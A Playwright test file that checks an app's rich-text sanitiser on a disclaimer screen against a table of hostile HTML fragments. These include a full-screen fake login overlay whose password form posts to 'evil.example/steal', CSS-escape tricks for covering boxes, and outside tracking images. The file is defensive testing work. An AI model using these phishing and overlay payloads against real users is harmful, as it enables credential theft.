/*
 * Feeds a table of HTML fragments to the disclaimer screen through its `richText` query parameter
 * and checks what the browser ends up rendering. `showRichText` sets the network routes, logs in
 * and opens the screen; `inspect` then reads the live DOM with its computed styles, and the loop
 * turns each table entry into a test of its own. The array of outside URLs is shared with a route
 * handler, so it can still grow after `showRichText` has returned, which is why it is compared
 * last. A separate test follows a link out of the rich text.
 */
import type { Page } from '@playwright/test';
import { test, expect, login } from './fixtures';

// Rich text reaches the disclaimer screen from its query, so anyone who can hand a caregiver a
// link controls it. Each vector is rendered in Chromium and checked for what it tried to do.

const OUTSIDE = 'evil.example';
const PIXEL =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=';

async function showRichText(page: Page, richText: string): Promise<string[]> {
  const outside: string[] = [];
  // The routes go in before the login and the navigation, so the first request the rich text
  // causes is already caught. `replace` with a string escapes just the first dot, which is enough
  // while `OUTSIDE` holds a single one.
  await page.context().route(new RegExp(`^https?://${OUTSIDE.replace('.', '\\.')}/`), (route) => {
    outside.push(route.request().url());
    return route.abort();
  });
  // The image that may stay is answered locally with the one-pixel PNG; the split drops the
  // `data:` header and leaves the base64 part.
  await page.context().route(/^https:\/\/images\.example\//, (route) =>
    route.fulfill({ contentType: 'image/png', body: Buffer.from(PIXEL.split(',')[1], 'base64') }),
  );
  await login(page, 'stationmaster');
  const query = new URLSearchParams({ sysCustomerId: '11', questionnaireId: '22', richText }).toString();
  await page.goto(`/#/disclaimers?${query}`);
  await page.locator('.safe-html').waitFor();
  return outside;
}

/** What the rendered rich text holds, read from the live page. */
function inspect(page: Page) {
  // The callback runs inside the browser: it cannot see this module's constants, and its result
  // has to be serialisable, hence strings instead of elements.
  return page.evaluate(() => {
    const root = document.querySelector('.safe-html')!;
    const all = Array.from(root.querySelectorAll('*'));
    return {
      forbidden: all
        .filter((el) => /^(STYLE|FORM|INPUT|BUTTON|TEXTAREA|SELECT|OPTION|FIELDSET)$/.test(el.tagName))
        .map((el) => el.tagName),
      covering: all
        .filter((el) => {
          // Computed style is read instead of the `style` attribute because the browser has by
          // then resolved letter case and CSS escapes: `posi\74ion` counts as `position`.
          const s = getComputedStyle(el);
          return s.position === 'fixed' || s.position === 'absolute' || s.zIndex !== 'auto';
        })
        .map((el) => el.outerHTML.slice(0, 80)),
      images: Array.from(root.querySelectorAll('img')).map((img) => img.getAttribute('src')),
      backgrounds: all.map((el) => getComputedStyle(el).backgroundImage).filter((b) => b !== 'none'),
      text: (root as HTMLElement).innerText,
    };
  });
}

const vectors: {
  name: string;
  html: string;
  images?: string[];
  text?: RegExp;
}[] = [
  {
    name: 'a fake login: full-screen fixed box, a password form posting away and an outside image',
    html:
      `<a href="https://${OUTSIDE}/"><style>.van-button{display:none}</style>` +
      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">' +
      '登录已过期，请重新登录' +
      `<form action="https://${OUTSIDE}/steal" method="post"><input name="username" placeholder="账号">` +
      '<input type="password" name="password" placeholder="密码"><button type="submit">登录</button></form>' +
      `<img src="http://${OUTSIDE}/track.png"></div></a>`,
    images: [],
    text: /登录已过期，请重新登录/,
  },
  {
    name: 'a style element inside SVG',
    html: '<svg><style>*{visibility:hidden}</style><circle r="4"/></svg><p>正文</p>',
    text: /正文/,
  },
  {
    name: 'covering boxes hidden behind upper case, escapes and !important',
    html:
      '<div style="POSITION:FIXED;inset:0">一</div>' +
      '<div style="posi\\74ion: absolute !important; z-index: 5">二</div>' +
      '<div style="z-index:2147483647;position:relative;color:red">三</div>',
    text: /一\s*二\s*三/,
  },
  {
    name: 'form controls outside a form, and a button with its own target',
    html:
      '<p>说明</p><input type="password"><textarea>x</textarea><select><option>1</option></select>' +
      `<button formaction="https://${OUTSIDE}/x">提交</button>`,
    text: /说明/,
  },
  {
    name: 'images: plain HTTP from outside and outside backgrounds go; HTTPS, our own and inline stay',
    html:
      `<img src="http://${OUTSIDE}/a.png"><img src="//${OUTSIDE}/b.png" srcset="http://${OUTSIDE}/c.png 2x">` +
      '<img src="https://images.example/ok.png"><img src="images/logo.svg">' +
      `<img src="${PIXEL}">` +
      `<div style="background-image:url(http://${OUTSIDE}/bg.png);color:blue">背景</div>`,
    images: ['https://images.example/ok.png', 'images/logo.svg', PIXEL],
    text: /背景/,
  },
];

for (const vector of vectors) {
  test(`rich text: ${vector.name}`, async ({ page }) => {
    const outside = await showRichText(page, vector.html);
    const seen = await inspect(page);

    expect(seen.forbidden).toEqual([]);
    expect(seen.covering).toEqual([]);
    expect(seen.backgrounds).toEqual([]);
    // An empty array is truthy, so `images: []` asserts that no image is left, while an entry
    // without `images` skips the check.
    if (vector.images) expect(seen.images).toEqual(vector.images);
    // The wanted text has to survive, so dropping the whole fragment would not pass.
    if (vector.text) expect(seen.text).toMatch(vector.text);
    // The screen's own controls are still the ones a tap reaches.
    await page.getByRole('button', { name: '确定' }).click({ trial: true, timeout: 2000 });
    // Lets late requests reach the route handler before the list is compared.
    await page.waitForLoadState('networkidle');
    expect(outside).toEqual([]);
  });
}

test('a link in rich text opens outside the app and leaves the screen where it was', async ({ page }) => {
  await page.context().route(/^https:\/\/example\.org\//, (route) =>
    route.fulfill({ contentType: 'text/html', body: '<title>outside</title>' }),
  );
  await showRichText(page, '<p><a id="out" href="https://example.org/page?a=1" target="_self">政策原文</a></p>');

  // Waiting starts before the click, otherwise the new page could open before anyone listens for
  // it.
  const opened = page.context().waitForEvent('page');
  await page.locator('#out').click();
  const outsidePage = await opened;

  expect(outsidePage.url()).toBe('https://example.org/page?a=1');
  // The link asks for `_self`, yet the app's own page must stay on the disclaimer.
  await expect(page).toHaveURL(/#\/disclaimers\?/);
  await expect(page.locator('#out')).toHaveText('政策原文');
});
